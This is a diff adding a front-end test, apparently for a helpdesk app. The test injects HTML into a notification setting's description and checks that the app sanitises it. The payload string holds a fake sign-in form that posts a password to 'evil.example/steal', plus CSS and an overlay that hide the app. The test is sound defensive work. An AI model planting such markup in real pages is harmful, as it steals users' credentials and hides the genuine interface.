@@ -132,3 +132,25 @@ test('Cancel in the sign-in\'s busy state goes back to the district step at once
   await page.waitForFunction(() => document.querySelectorAll('ion-loading, .loading-cancel').length === 0);
   assert.equal(await page.locator(`${LoginPage} .login-alert`).count(), 0);
 });
+
+test('a setting description from the service cannot draw a sign-in box or restyle the app', async (ctx) => {
+  const { page, baseUrl, context } = ctx;
+  await context.grantPermissions(['notifications'], { origin: new URL(baseUrl).origin });
+  const payload =
+    'Assigned to you <form action="https://evil.example/steal"><input name="password" type="password"><button>Sign in</button></form>' +
+    'x<style>ion-app{display:none}</style><span style="position:fixed;inset:0;background:white">cover</span>';
+  await page.route('**/api/v1.0/settings/**', async (route) => {
+    // The test's own network stack does not resolve *.localhost: the same service by its address.
+    const response = await route.fetch({ url: route.request().url().replace('//demo.localhost:', '//127.0.0.1:') });
+    const text = await response.text();
+    await route.fulfill({ response, body: text.replace('A ticket is assigned to you or your team.', payload.replace(/"/g, '\\"')) });
+  });
+  await signedInAs(ctx, 'agent');
+  await page.goto(`${baseUrl}#/settings`);
+  const row = page.locator(`${VisiblePage} .settings-row[data-setting="Notification.Ticket.Assigned"]`);
+  await row.locator('.settings-row-description', { hasText: 'Assigned to you' }).waitFor();
+  const description = row.locator('.settings-row-description');
+  assert.equal(await description.locator('form, input, button, style, [style]').count(), 0, await description.innerHTML());
+  assert.notEqual(await page.locator('ion-app').evaluate((app) => getComputedStyle(app).display), 'none');
+  assert.equal(await page.locator('style').evaluateAll((styles) => styles.some((s) => s.textContent?.includes('ion-app{display:none}'))), false);
+});
